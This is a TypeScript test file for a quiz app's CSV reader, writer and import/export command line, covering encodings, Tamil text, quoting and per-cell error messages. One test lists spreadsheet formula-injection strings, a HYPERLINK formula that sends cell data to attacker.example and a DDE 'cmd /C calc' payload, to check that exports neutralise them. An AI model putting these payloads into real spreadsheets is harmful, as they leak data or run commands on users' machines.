/*
 * Checks how quizzes travel between a database and spreadsheet CSV files, in two layers. The first
 * group builds CSV text or raw bytes in memory and holds the reader and writer to exact results: a
 * reading is either the quizzes or a list of problems, with rows and columns named as a
 * spreadsheet shows them. The second group starts a service before each test and closes it after,
 * then imports and exports real files, mostly by running the command line as a separate process
 * and looking at the database afterwards. The small CSV builder here is separate from the
 * program's own writer, so the reader is also tried on separators, row ends and layouts that
 * writer does not produce.
 */
import assert from 'node:assert/strict';
import { spawnSync } from 'node:child_process';
import { existsSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, test } from 'node:test';

import { parse } from 'csv-parse/sync';

import { openDatabase } from '../src/db/database.ts';
import { listQuizzesWithSubmissions } from '../src/db/quizzes.ts';
import {
  columnLetter,
  exportQuizCsv,
  importQuizCsv,
  QuizCsvRefused,
  quizzesToCsv,
  readQuizCsv,
} from '../src/quizCsv.ts';
import { QUIZ_KEYS, type QuizRecord } from '../src/shapes/quiz.ts';

import { addQuiz, sampleQuiz, startService, type TestService } from './helpers.ts';

/**
 * Run as a child process by the second group, so exit status and output are checked as a user
 * would meet them.
 */
const CLI = join(import.meta.dirname, '../src/cli.ts');
const TEMPLATE = join(import.meta.dirname, '../examples/quizzes-template.csv');

/** A CSV row of cells, each quoted the way a spreadsheet quotes (only when it must). */
function line(cells: readonly (string | number)[], separator = ','): string {
  return cells
    .map((cell) => {
      // Both the comma and the semicolon cause quoting, whichever one separates the cells, so the
      // same quiz can be written either way. A cell holding "எருசலேம்" with its quotation marks
      // comes out with three at each end: one that opens or closes the cell and a doubled one for
      // the text.
      const text = String(cell);
      return /["\n\r,;]/.test(text) ? `"${text.replaceAll('"', '""')}"` : text;
    })
    .join(separator);
}

/**
 * The last row also gets a row end. An empty row, [], becomes a line with nothing on it, which is
 * not the same input as a row of empty cells.
 */
function csv(rows: readonly (readonly (string | number)[])[], separator = ',', eol = '\n') {
  return rows.map((row) => line(row, separator)).join(eol) + eol;
}

/**
 * Cells follow the order of QUIZ_KEYS, so they line up with a header made from the same list.
 * Position 0 is column A, and the expected column letters below depend on that order.
 */
const cellsOf = (quiz: QuizRecord) => QUIZ_KEYS.map((key) => quiz[key]);

/** A quiz in Tamil whose texts hold what spreadsheets must quote: separators, quotes, breaks. */
function tamilQuiz(date: string): QuizRecord {
  // The overrides cover a comma, a semicolon, quotation marks and a line break in one record, so a
  // reader that splits on the wrong character cannot return an equal quiz.
  return sampleQuiz(date, {
    day: 70,
    question1: 'இயேசு பிறந்த ஊர் எது?',
    choice1_1: 'நாசரேத், கலிலேயா',
    choice1_2: 'பெத்லகேம்; யூதேயா',
    choice1_3: '"எருசலேம்"',
    correct1: 2,
    question2: 'யோவான் 3:16\nதேவன் எதில் அன்புகூர்ந்தார்?',
    correct2: 3,
  });
}

function bytes(text: string): Uint8Array {
  return new TextEncoder().encode(text);
}

describe('reading a spreadsheet’s CSV', () => {
  const quizA = tamilQuiz('2025-04-01');
  const quizB = sampleQuiz('2025-04-02');
  const accepted: [string, string][] = [
    [
      'semicolons, a byte order mark, CRLF rows and quoted line breaks',
      '\ufeff' + csv([QUIZ_KEYS, cellsOf(quizA), cellsOf(quizB)], ';', '\r\n'),
    ],
    ['commas without a byte order mark', csv([QUIZ_KEYS, cellsOf(quizA), cellsOf(quizB)])],
    [
      'columns in another order and letter case, padded cells, an unnamed last column, empty rows',
      csv([
        [...[...QUIZ_KEYS].reverse().map((key) => ` ${key.toUpperCase()} `), ''],
        [...[...cellsOf(quizA)].reverse().map((cell) => `  ${cell}  `), '  '],
        [],
        ['', '', ''],
        [' ', '\t', '  '],
        [...[...cellsOf(quizB)].reverse(), ''],
      ]),
    ],
  ];
  // The comparison is strict about types: day and the correct answers must come back as numbers
  // although a CSV cell is text, and no extra property may appear. All the layouts must give the
  // same two quizzes in file order.
  for (const [name, text] of accepted) {
    test(`reads ${name}`, () => {
      assert.deepEqual(readQuizCsv(bytes(text)), { quizzes: [quizA, quizB] });
    });
  }

  // Windows writes CRLF, older Mac programs a lone CR.
  for (const [name, lineBreak] of [
    ['CRLF', '\r\n'],
    ['CR', '\r'],
  ]) {
    test(`a line break written as ${name} inside a cell is stored as "\\n"`, () => {
      // line() quotes the cell for either kind of break, so the break belongs to the cell and does
      // not end the row.
      const text = csv([QUIZ_KEYS, cellsOf({ ...quizB, question3: `first${lineBreak}second` })]);
      const reading = readQuizCsv(bytes(text));
      // A reading has either quizzes or problems. This check narrows the type for the next line
      // and, on failure, prints the problems found.
      assert.ok('quizzes' in reading, JSON.stringify(reading));
      assert.equal(reading.quizzes[0]!.question3, 'first\nsecond');
    });
  }

  test('reads the largest day number', () => {
    // The upper edge of the accepted range, 9007199254740991. The neighbour just above it is
    // refused further down, so the two tests together fix the limit.
    const quiz = sampleQuiz('2025-04-01', { day: Number.MAX_SAFE_INTEGER });
    assert.deepEqual(readQuizCsv(bytes(csv([QUIZ_KEYS, cellsOf(quiz)]))), { quizzes: [quiz] });
  });

  test('names columns as the spreadsheet does', () => {
    // Positions count from 0 and the letters have no zero digit, so Z (25) is followed by AA (26),
    // not BA. There are 26 + 26 × 26 = 702 names of one or two letters, which makes ZZ position
    // 701 and AAA position 702.
    assert.deepEqual([0, 1, 25, 26, 27, 51, 52, 701, 702].map(columnLetter), [
      'A',
      'B',
      'Z',
      'AA',
      'AB',
      'AZ',
      'BA',
      'ZZ',
      'AAA',
    ]);
  });

  test('names every bad row once, with each bad column and what is wrong', () => {
    // The header is row 1, so the array item at index n is row n + 1. Row 5 keeps its bad date,
    // puts "0" in place of the day and takes the rest from a good quiz. Index 6 is column G and
    // index 26 is column AA. Row 7 repeats the date of row 4, and row 8 has a 28th cell that the
    // header does not name.
    const good = sampleQuiz('2025-04-01');
    const rows = [
      QUIZ_KEYS,
      cellsOf(good),
      cellsOf({ ...good, date: '2025-04-02', question1: '   ', choice5_3: '' }),
      cellsOf(sampleQuiz('2025-04-03')),
      [...cellsOf({ ...good, date: '03/04/2025' }).slice(0, 1), '0', ...cellsOf(good).slice(2)],
      cellsOf({ ...good, date: '2025-02-29' }).map((cell, i) => (i === 6 ? '4' : cell)),
      cellsOf({ ...good, date: '2025-04-03' }).map((cell, i) => (i === 26 ? '1.0' : cell)),
      [...cellsOf(sampleQuiz('2025-04-06')), 'a note'],
    ];
    // Good rows do not soften the result: one bad row is enough for the reading to hold problems
    // and no quizzes. Within a row, problems run in column order, and a repeated date comes after
    // them, as in row 7.
    assert.deepEqual(readQuizCsv(bytes(csv(rows))), {
      problems: [
        'Row 3: column C (question1) is blank; column Z (choice5_3) is blank.',
        'Row 5: column A (date) "03/04/2025" is not a date written as YYYY-MM-DD (format the column as text so it keeps YYYY-MM-DD); column B (day) "0" is not a whole number of at least 1.',
        'Row 6: column A (date) "2025-02-29" is not a date that exists (2025-02 has 28 days); column G (correct1) must be 1, 2 or 3, not "4".',
        'Row 7: column AA (correct5) must be 1, 2 or 3, not "1.0"; column A (date) 2025-04-03 is also the date of row 4.',
        'Row 8: column AB has a value but no quiz key in the header.',
      ],
    });
  });

  // Dates that look right but are not on the calendar are named as such.
  const impossible: [string, string][] = [
    ['2027-02-30', '"2027-02-30" is not a date that exists (2027-02 has 28 days)'],
    ['2028-02-30', '"2028-02-30" is not a date that exists (2028-02 has 29 days)'],
    ['2027-04-31', '"2027-04-31" is not a date that exists (2027-04 has 30 days)'],
    ['2027-13-01', '"2027-13-01" is not a date that exists (there is no month 13)'],
    ['2027-00-10', '"2027-00-10" is not a date that exists (there is no month 00)'],
    ['2027-01-00', '"2027-01-00" is not a date that exists (there is no day 00)'],
    ['2027-12-32', '"2027-12-32" is not a date that exists (2027-12 has 31 days)'],
  ];
  // The pairs cover both February lengths (2027 has 28 days, 2028 is a leap year with 29), a
  // 30-day month, and months and days below and above their range. Date would roll some of these
  // over to another day, so the calendar has to be checked explicitly.
  for (const [date, problem] of impossible) {
    test(`names ${date} a date that does not exist`, () => {
      const rows = [QUIZ_KEYS, cellsOf(sampleQuiz(date))];
      assert.deepEqual(readQuizCsv(bytes(csv(rows))), {
        problems: [`Row 2: column A (date) ${problem}.`],
      });
    });
  }

  // Cells that look nearly right, each alone in an otherwise good row: [key, cell, problem].
  const badCells: [(typeof QUIZ_KEYS)[number], string, string][] = [
    [
      'date',
      '2025-04-03 00:00',
      'column A (date) "2025-04-03 00:00" is not a date written as YYYY-MM-DD',
    ],
    [
      'date',
      'Thu 2025-04-03',
      'column A (date) "Thu 2025-04-03" is not a date written as YYYY-MM-DD',
    ],
    ['day', '1e2', 'column B (day) "1e2" is not a whole number of at least 1'],
    ['day', '0x10', 'column B (day) "0x10" is not a whole number of at least 1'],
    // One past the largest whole number a day is kept as exactly.
    [
      'day',
      '9007199254740992',
      'column B (day) "9007199254740992" is not a whole number of at least 1',
    ],
    ['correct1', '12', 'column G (correct1) must be 1, 2 or 3, not "12"'],
  ];
  // Number() would turn "1e2" into 100 and "0x10" into 16, and "12" is a substring of "123", so
  // looser checks would let these cells through. The two dates contain a proper date with
  // something before or after it, which catches a pattern that is not tied to both ends.
  for (const [key, cell, problem] of badCells) {
    test(`refuses ${key} "${cell}"`, () => {
      const cells = QUIZ_KEYS.map((k) => (k === key ? cell : quizB[k]));
      assert.deepEqual(readQuizCsv(bytes(csv([QUIZ_KEYS, cells]))), {
        problems: [`Row 2: ${problem}.`],
      });
    });
  }

  test('a date that is not one is not named again as a repeated date', () => {
    // Rows 2 and 3 hold the same unusable text. Only real dates count towards repeats, otherwise
    // row 3 would get a second problem that disappears once the first is corrected.
    const rows = [
      QUIZ_KEYS,
      ...['03/04/2025', '03/04/2025', ''].map((date) => cellsOf({ ...quizB, date })),
    ];
    assert.deepEqual(readQuizCsv(bytes(csv(rows))), {
      problems: [
        'Row 2: column A (date) "03/04/2025" is not a date written as YYYY-MM-DD (format the column as text so it keeps YYYY-MM-DD).',
        'Row 3: column A (date) "03/04/2025" is not a date written as YYYY-MM-DD (format the column as text so it keeps YYYY-MM-DD).',
        'Row 4: column A (date) is blank.',
      ],
    });
  });

  const notUtf8 =
    'The file is not UTF-8 text (Tamil would be garbled); save it from the spreadsheet as "CSV UTF-8".';
  // Each entry is a name, the raw input and the single problem expected. UTF-16 is recognised by
  // both bytes of its mark, ff fe or fe ff; one of them alone is just a byte that UTF-8 does not
  // use. Column letters come from the position: 25 cells fill A to Y and leave Z and AA blank, and
  // a key added after the 27 stands in AB.
  const refused: [string, Uint8Array, string][] = [
    // A legacy code page's ÿ (0xff) or þ (0xfe) is half of a UTF-16 byte order mark.
    ...[
      [0xff, 0x64],
      [0x64, 0xfe],
      [0xfe, 0x64],
      [0x64, 0xff],
    ].map(([a, b]): [string, Uint8Array, string] => [
      `a legacy code page's file beginning with bytes ${a!.toString(16)} ${b!.toString(16)}`,
      new Uint8Array([a!, b!, ...bytes(',day\n')]),
      notUtf8,
    ]),
    [
      'a row that stops short of the last columns',
      bytes(csv([QUIZ_KEYS, cellsOf(quizB).slice(0, 25)])),
      'Row 2: column Z (choice5_3) is blank; column AA (correct5) is blank.',
    ],
    [
      'a header with a misspelt and a repeated key',
      bytes(
        csv([
          QUIZ_KEYS.map((key) => (key === 'question2' ? 'questoin2' : key)).concat('day'),
          cellsOf(quizB),
        ]),
      ),
      'Row 1 (the header must name the 27 quiz keys: ' +
        QUIZ_KEYS.join(', ') +
        '): column H "questoin2" is not a quiz key; column AB "day" appears twice; the column question2 is missing.',
    ],
    [
      'a file saved as UTF-16',
      new Uint8Array([0xff, 0xfe, 0x64, 0x00, 0x61, 0x00]),
      'The file is saved as UTF-16 ("Unicode text"); save it from the spreadsheet as "CSV UTF-8".',
    ],
    [
      'a file in a legacy code page',
      new Uint8Array([...bytes(QUIZ_KEYS.join(',') + '\n2025-04-01,1,caf'), 0xe9, 0x0a]),
      'The file is not UTF-8 text (Tamil would be garbled); save it from the spreadsheet as "CSV UTF-8".',
    ],
    [
      'a quoted cell that is never closed',
      bytes(QUIZ_KEYS.join(',') + '\n' + line(cellsOf(quizB)) + '\n2025-04-03,1,"open\n,,\n'),
      'The file is not valid CSV in row 3, column C: a quoted cell is never closed, so the rest of the file would be read as that cell.',
    ],
    [
      'a quotation mark inside a cell that is not quoted',
      bytes(QUIZ_KEYS.join(',') + '\n2025-04-03,1,He said "go"\n'),
      'The file is not valid CSV in row 2, column C: a quotation mark stands inside a cell that is not itself quoted.',
    ],
    [
      'a header without quizzes',
      bytes(QUIZ_KEYS.join(';') + '\r\n;;;\r\n'),
      'The file has no quizzes under its header.',
    ],
    ['an empty file', bytes(''), 'The file is empty.'],
    [
      'a file saved as big-endian UTF-16',
      new Uint8Array([0xfe, 0xff, 0x00, 0x64]),
      'The file is saved as UTF-16 ("Unicode text"); save it from the spreadsheet as "CSV UTF-8".',
    ],
    [
      'a header without two of the keys',
      bytes(
        csv([
          QUIZ_KEYS.filter((key) => key !== 'question2' && key !== 'choice3_1'),
          cellsOf(quizB).slice(0, 25),
        ]),
      ),
      'Row 1 (the header must name the 27 quiz keys: ' +
        QUIZ_KEYS.join(', ') +
        '): the columns question2, choice3_1 are missing.',
    ],
    [
      'a quoted cell with more after its closing quotation mark',
      bytes(QUIZ_KEYS.join(',') + '\n"2025-04-03"x,1\n'),
      'The file is not valid CSV in row 2, column A: a quotation mark stands inside a cell that is not itself quoted.',
    ],
    [
      'a date written without separators',
      bytes(csv([QUIZ_KEYS, cellsOf({ ...quizB, date: '20250403' })])),
      'Row 2: column A (date) "20250403" is not a date written as YYYY-MM-DD.',
    ],
  ];
  // One entry means one problem. Faults in encoding, quoting or the header are reported alone,
  // without a trail of row problems that follow from them.
  for (const [name, input, problem] of refused) {
    test(`refuses ${name}`, () => {
      assert.deepEqual(readQuizCsv(input), { problems: [problem] });
    });
  }

  test('what is written reads back as the same quizzes', () => {
    // Texts that a spreadsheet could take for a formula or a number are kept as they are.
    const quizzes = [
      tamilQuiz('2025-04-01'),
      sampleQuiz('2025-04-02', { choice4_2: '=1+1', choice4_3: '007' }),
    ];
    // The first quiz needs quoting and the second looks like a formula and a number, so the round
    // trip covers both kinds of text.
    const text = quizzesToCsv(quizzes);
    // Fixes the written form: a byte order mark, commas, unquoted keys in QUIZ_KEYS order and CRLF
    // row ends.
    assert.ok(text.startsWith('\ufeff' + QUIZ_KEYS.join(',') + '\r\n'));
    // Spreadsheets end a row at any line break outside quotes, even where rows end in CRLF.
    assert.ok(text.includes(`,"${quizzes[0]!.question2}",`), 'a lone "\\n" is quoted');
    // The text still starts with its byte order mark, so the reader must drop it, or the first key
    // would not be recognised as date.
    assert.deepEqual(readQuizCsv(bytes(text)), { quizzes });
  });
});

describe('quiz import and export of .csv files', () => {
  let service: TestService;
  beforeEach(async () => {
    // Helpers below read the service variable when they are called, so they work on the database
    // of the test that is running.
    service = await startService();
  });
  afterEach(() => service.close());

  // The default path is worked out at each call and so follows the current service. Passing
  // another path lets a test import into a second database.
  function cli(args: string[], dbPath = service.dbPath) {
    // Copies the environment without NODE_ENV and leaves process.env itself unchanged, so the
    // child does not inherit that setting from the test run.
    const { NODE_ENV: _ignored, ...env } = process.env;
    // The same Node executable runs the command, and the empty input ends standard input at once.
    // If the time-out kills the child, its status is null, which matches neither 0 nor 1 in the
    // assertions.
    const result = spawnSync(process.execPath, [CLI, ...args], {
      // A command that hangs fails here: no time-out of the test runs while this waits.
      timeout: 30_000,
      env: { ...env, QUIZ_DB: dbPath, QUIZ_TIME_ZONE: 'Asia/Kolkata' },
      input: '',
      encoding: 'utf8',
    });
    return { status: result.status, stdout: result.stdout, stderr: result.stderr };
  }

  const write = (name: string, content: string | Uint8Array) => {
    const file = join(service.dir, name);
    writeFileSync(file, content);
    return file;
  };

  // Drops the submission count so that the rest compares equal to a plain quiz record. The list
  // comes latest date first, which is why tests with quizzes in date order compare against a
  // reversed copy.
  const stored = (db = service.db) =>
    listQuizzesWithSubmissions(db).map(({ submissions: _count, ...quiz }) => quiz);

  test('imports a spreadsheet’s file, replacing the quiz of a date already planned', () => {
    // Puts a different quiz on the first date, so the import has one to replace and one to add,
    // matching the "1 new, 1 replaced" expected below.
    addQuiz(service.db, sampleQuiz('2025-04-01'));
    const quizzes = [tamilQuiz('2025-04-01'), tamilQuiz('2025-04-02')];
    // Named as Windows often names it: the extension in capitals.
    const file = write(
      'April.CSV',
      '\ufeff' + csv([QUIZ_KEYS, ...quizzes.map(cellsOf)], ';', '\r\n'),
    );
    const result = cli(['quiz', 'import', file]);
    assert.equal(result.status, 0, result.stderr);
    assert.match(result.stdout, /Imported 2 quizzes from .*April\.CSV: 1 new, 1 replaced\./);
    // Reads through the test's own open connection, so it shows that the child process committed
    // its changes to the shared database file.
    assert.deepEqual(stored(), [...quizzes].reverse());
  });

  test('refuses a file with bad rows whole, naming each row and column', () => {
    // The file has a good row for this same date, ahead of the bad ones. If good rows were
    // imported before the refusal, this quiz would be replaced and the last assertion would fail.
    const before = sampleQuiz('2025-04-01');
    addQuiz(service.db, before);
    const rows = [
      QUIZ_KEYS,
      cellsOf(tamilQuiz('2025-04-01')),
      cellsOf({ ...sampleQuiz('2025-04-02'), correct3: 0 }),
      cellsOf(sampleQuiz('2025-04-03')),
      cellsOf({ ...sampleQuiz('2025-04-04'), choice2_1: ' ' }),
    ];
    const result = cli(['quiz', 'import', write('bad.csv', csv(rows))]);
    assert.equal(result.status, 1);
    // The first line of the error output is the summary, checked separately below. The remaining
    // lines must be exactly the problems, so the good rows 2 and 4 may not be mentioned.
    assert.deepEqual(result.stderr.trim().split('\n').slice(1), [
      'Row 3: column Q (correct3) must be 1, 2 or 3, not "0".',
      'Row 5: column I (choice2_1) is blank.',
    ]);
    assert.match(result.stderr, /bad\.csv is refused; nothing was imported/);
    assert.deepEqual(stored(), [before]);
  });

  test('export then import gives the same quizzes; a month can be taken alone', () => {
    // The dates sit right at the edges of April: its first and last day, and the days just outside
    // it. A month filter that is off by one day at either end would change the count of 2.
    const quizzes = [
      tamilQuiz('2025-03-31'),
      tamilQuiz('2025-04-01'),
      sampleQuiz('2025-04-30', { question5: 'He said, "Follow me."' }),
      sampleQuiz('2025-05-01'),
    ];
    for (const quiz of quizzes) addQuiz(service.db, quiz);
    const all = join(service.dir, 'all.csv');
    assert.match(cli(['quiz', 'export', all]).stdout, /Exported 4 quizzes to .*all\.csv\./);
    const april = join(service.dir, 'april.csv');
    assert.match(cli(['quiz', 'export', april, '2025-04']).stdout, /Exported 2 quizzes of 2025-04/);
    // The file runs from the earliest date to the latest, the opposite of the order in which the
    // database lists quizzes.
    assert.deepEqual(readQuizCsv(readFileSync(april)), { quizzes: quizzes.slice(1, 3) });

    const otherDb = join(service.dir, 'other.db');
    const result = cli(['quiz', 'import', all], otherDb);
    assert.equal(result.status, 0, result.stderr);
    // Opened only after the child has finished with this database. Closing it in the finally block
    // releases the file even when the comparison fails.
    const other = openDatabase(otherDb);
    try {
      assert.deepEqual(stored(other), stored());
    } finally {
      other.close();
    }
  });

  test('cells a spreadsheet would run are written inert and read back as the same texts', () => {
    // [what, the text]; every one begins with what makes a spreadsheet take a cell for a
    // formula, or with the apostrophe that marks the escape itself.
    const texts: [string, string][] = [
      ['=', '=HYPERLINK("http://attacker.example/?x="&A1,"Click")'],
      ['+', '+91 98400 12345'],
      ['-', '-2+3 அப்பங்கள்'],
      ['@', "@SUM(1+1)*cmd|' /C calc'!A0"],
      ['tab', '\t=1+1'],
      ['carriage return', '\r=1+1'],
      ['apostrophe', "'நானே வழி' என்றவர் யார்?"],
      ['apostrophe and =', "'=1+1"],
      ['two apostrophes', "''"],
    ];
    // One quiz per text, in a question and in a choice. Texts with a leading tab or carriage
    // return cannot come from the editor or an import (texts are stored trimmed), only from
    // an older database: they are written inert all the same, and read back trimmed.
    const quizzes = texts.map(([, text], index) =>
      sampleQuiz(`2025-06-${String(index + 1).padStart(2, '0')}`, {
        question1: text,
        choice3_2: text,
      }),
    );
    // The dates run from 2025-06-01 to 2025-06-09 in the order of the texts, so the position in
    // the list identifies a text in the exported file and in the second database.
    for (const quiz of quizzes) addQuiz(service.db, quiz);
    const file = join(service.dir, 'june.csv');
    assert.equal(cli(['quiz', 'export', file]).status, 0);

    // Uses the CSV parser directly, because readQuizCsv removes the escape and would hide whether
    // it was written. The bom option keeps the mark out of the first header cell.
    const rows = parse(readFileSync(file), { bom: true }) as string[][];
    const column = (key: string) => QUIZ_KEYS.indexOf(key as (typeof QUIZ_KEYS)[number]);
    texts.forEach(([what, text], index) => {
      // Skips the header, so the text at index 0 is compared with the second row. Each text gets
      // one more apostrophe in front, even if it already starts with one: '' is written as '''.
      // Without that, the reader could not tell an apostrophe of the text from the escape and
      // would strip it.
      const row = rows[index + 1]!;
      for (const key of ['question1', 'choice3_2'])
        assert.equal(row[column(key)], `'${text}`, `${what}: ${key} is written with the escape`);
      // The rest of the row, untouched.
      assert.equal(row[column('question2')], 'Question 2 of ' + quizzes[index]!.date);
    });

    const otherDb = join(service.dir, 'other.db');
    const result = cli(['quiz', 'import', file], otherDb);
    assert.equal(result.status, 0, result.stderr);
    const other = openDatabase(otherDb);
    try {
      // Turns the latest-first list back into date order so that the indexes match the texts. The
      // array is a new one made by stored(), so reversing it in place affects nothing else.
      const back = stored(other).reverse();
      texts.forEach(([what, text], index) => {
        const expected = /^[\t\r]/.test(text) ? text.trim() : text;
        assert.equal(back[index]!.question1, expected, `${what}: question1 reads back`);
        assert.equal(back[index]!.choice3_2, expected, `${what}: choice3_2 reads back`);
      });
    } finally {
      other.close();
    }
  });

  test('a file that is not there is named', () => {
    const result = cli(['quiz', 'import', join(service.dir, 'missing.csv')]);
    assert.equal(result.status, 1);
    assert.match(result.stderr, /^No such file: .*missing\.csv$/m);
  });

  test('a refused file throws its problems, one per bad row', () => {
    const rows = [QUIZ_KEYS, cellsOf({ ...sampleQuiz('2025-04-02'), correct3: 0 })];
    // Calls the function in this process, because the class and the problems list of the error
    // cannot be seen through the command line. The checking function must return true, or
    // assert.throws fails even when its assertions pass.
    assert.throws(
      () => importQuizCsv(service.db, write('bad.csv', csv(rows))),
      (error) => {
        assert.ok(error instanceof QuizCsvRefused);
        assert.equal(error.name, 'QuizCsvRefused');
        assert.deepEqual(error.problems, [
          'Row 2: column Q (correct3) must be 1, 2 or 3, not "0".',
        ]);
        return true;
      },
    );
  });

  // What the command line passes on as it was typed: no file, or a month not as YYYY-MM.
  const badArguments: [string, () => string, RegExp][] = [
    [
      'an import without a file',
      () => importQuizCsv(service.db, undefined),
      /^quiz import needs a file\.$/,
    ],
    [
      'an export without a file',
      () => exportQuizCsv(service.db, undefined),
      /^quiz export needs a file\.$/,
    ],
    ...['2025-4', '2025-13', '2025-00', '2025-04-01', '12025-04', 'April'].map(
      (month): [string, () => string, RegExp] => [
        `an export of the month "${month}"`,
        () => exportQuizCsv(service.db, join(service.dir, 'month.csv'), month),
        new RegExp(`^Not a month written as YYYY-MM: ${month}$`),
      ],
    ),
  ];
  // The calls are wrapped in functions because service is not set until beforeEach runs, after
  // this list has been built. The months cover a missing zero, numbers just outside 01 to 12, and
  // extra characters before or after a month that would otherwise fit.
  for (const [name, call, message] of badArguments) {
    test(`refuses ${name}`, () => {
      assert.throws(call, { message });
      // A refused month must leave no file behind, since a later export to that name would then be
      // refused because it exists.
      assert.equal(existsSync(join(service.dir, 'month.csv')), false);
    });
  }

  test('an export that cannot write its file says why', () => {
    const file = join(service.dir, 'no-such-folder', 'quizzes.csv');
    // The folder is never created, so opening the file fails. The system error must come through
    // with its code intact and not be swallowed or replaced.
    assert.throws(() => exportQuizCsv(service.db, file), { code: 'ENOENT' });
  });

  test('export never overwrites a file', () => {
    const file = write('kept.csv', 'edits not yet imported');
    // The existing content is not even CSV, so the refusal depends on the file being there, not on
    // what it holds.
    const result = cli(['quiz', 'export', file]);
    assert.equal(result.status, 1);
    assert.match(result.stderr, /kept\.csv exists already/);
    assert.equal(readFileSync(file, 'utf8'), 'edits not yet imported');
  });

  test('the template in examples/ imports its two Tamil quizzes and is in the written form', () => {
    const reading = readQuizCsv(readFileSync(TEMPLATE));
    assert.ok('quizzes' in reading, JSON.stringify(reading));
    assert.equal(reading.quizzes.length, 2);
    // The range is the Unicode block for Tamil, so garbled text would not match even if the file
    // were otherwise readable.
    assert.match(reading.quizzes[0]!.question1, /[\u0b80-\u0bff]/);
    // Node keeps the byte order mark when it decodes the file, so mark, quoting and row ends must
    // all match the writer. A change to the form quizzesToCsv writes means the template has to be
    // written anew.
    assert.equal(readFileSync(TEMPLATE, 'utf8'), quizzesToCsv(reading.quizzes));
    const result = cli(['quiz', 'import', TEMPLATE]);
    assert.equal(result.status, 0, result.stderr);
    // Nothing was added to the database beforehand, so it must hold just the template's quizzes,
    // which stand in date order in the file.
    assert.deepEqual(stored(), [...reading.quizzes].reverse());
  });
});
